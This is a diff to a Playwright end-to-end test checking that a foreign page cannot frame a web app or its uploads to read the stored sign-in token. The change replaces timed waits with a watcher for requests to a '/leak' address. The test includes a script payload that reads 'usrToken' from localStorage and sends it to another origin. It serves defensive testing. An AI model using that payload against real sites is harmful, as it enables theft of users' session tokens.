@@ -29,6 +29,11 @@ async function uploadPage(request: import('@playwright/test').APIRequestContext,
 
 test('a foreign web page cannot nest the app or an upload to read the sign-in token', async ({ page, app, baseURL }) => {
   const leaks: string[] = []
+  // what the browser starts toward the foreign site's leak address, seen as it is started
+  const asked: string[] = []
+  page.on('request', (r) => {
+    if (r.url().includes('/leak')) asked.push(r.url())
+  })
   const steal = (origin: string) =>
     `<script>try{fetch('${origin}/leak?t='+encodeURIComponent(top.localStorage.getItem('usrToken')))}catch(e){fetch('${origin}/leak?blocked')}</script>`
   // The foreign site: another origin on this machine, a server of its own.
@@ -59,7 +64,8 @@ test('a foreign web page cannot nest the app or an upload to read the sign-in to
   const nested = () => page.frames().filter((f) => f.parentFrame()?.url().startsWith(FOREIGN))
   await expect.poll(() => nested().length).toBe(2)
   for (const frame of nested()) await frame.waitForLoadState('load')
-  await page.waitForTimeout(500)
+  // a script of either frame would have run before its load, and started its request then
+  expect(asked).toEqual([])
   // The app refuses to be drawn inside the foreign page, and the upload is not served as a page,
   // so no script of the app's origin ran under the foreign page.
   for (const frame of nested()) expect(await frame.locator('#app').count()).toBe(0)
@@ -68,7 +74,7 @@ test('a foreign web page cannot nest the app or an upload to read the sign-in to
   // Opened directly, the upload is refused too.
   const direct = await page.goto(`${baseURL}/__cos/${key}`)
   expect(direct?.status()).toBe(403)
-  await page.waitForTimeout(300)
+  expect(asked).toEqual([])
   expect(leaks).toEqual([])
   site.close()
 })
